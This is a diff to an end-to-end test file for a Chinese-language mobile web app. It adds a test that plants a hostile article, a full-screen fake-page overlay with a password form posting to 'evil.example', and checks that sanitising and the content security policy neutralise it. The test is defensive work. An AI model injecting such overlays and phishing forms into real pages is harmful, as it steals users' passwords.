@@ -93,9 +93,40 @@ describe('home, articles and messages at phone size', () => {
       .toBe('秋季健康饮食指南')
   })
 
+  it('shows a hostile article without its form or its overlay, and the page posts no form elsewhere', async () => {
+    const article = h.server.db.prepare('SELECT id, content FROM articles ORDER BY id LIMIT 1').get() as { id: number; content: string }
+    h.server.db.prepare('UPDATE articles SET content = ? WHERE id = ?').run(
+      '<p>正文</p><div class="cover" style="position: fixed; inset: 0; z-index: 99999; background: #fff">假页面</div>' +
+      '<form action="https://evil.example/p" method="post"><input type="password" name="pw"><button>登录</button></form>', article.id)
+    try {
+      const page = await openAt(await phone(), h.baseUrl, `${DETAIL}?id=${article.id}`)
+      const body = screen(page, DETAIL).locator('.article-detail__body')
+      await expect.poll(() => body.textContent()).toContain('假页面')
+      expect(await body.locator('form, input, button').count()).toBe(0)
+      expect(await body.locator('.cover').evaluate((el) => getComputedStyle(el).position)).toBe('static')
+      // The back arrow is what a tap on it reaches.
+      const back = page.locator('.title-bar__back:visible')
+      const box = (await back.boundingBox())!
+      expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.title-bar__back') !== null,
+        [box.x + box.width / 2, box.y + box.height / 2])).toBe(true)
+      // Whatever gets past the cleaning, the page's policy posts no form to another site.
+      const refused = await page.evaluate(() => new Promise<string>((done) => {
+        document.addEventListener('securitypolicyviolation', (e) => done(e.violatedDirective), { once: true })
+        const form = Object.assign(document.createElement('form'), { action: 'https://evil.example/p', method: 'post' })
+        document.body.append(form)
+        form.submit()
+      }))
+      expect(refused).toBe('form-action')
+    } finally {
+      h.server.db.prepare('UPDATE articles SET content = ? WHERE id = ?').run(article.content, article.id)
+    }
+  })
+
   it('searches over two pages, goes back with "取消", and keeps the history after a reload', async () => {
     const page = await openAt(await phone(), h.baseUrl, SEARCH)
     const search = screen(page, SEARCH)
+    // The field takes the focus as the screen opens, without a tap.
+    await expect.poll(() => search.locator('input').evaluate((el) => el === document.activeElement)).toBe(true)
     await search.locator('input').fill('问卷小知识')
     await search.locator('input').press('Enter')
     await expect.poll(() => search.locator('.info-item').count()).toBe(15)
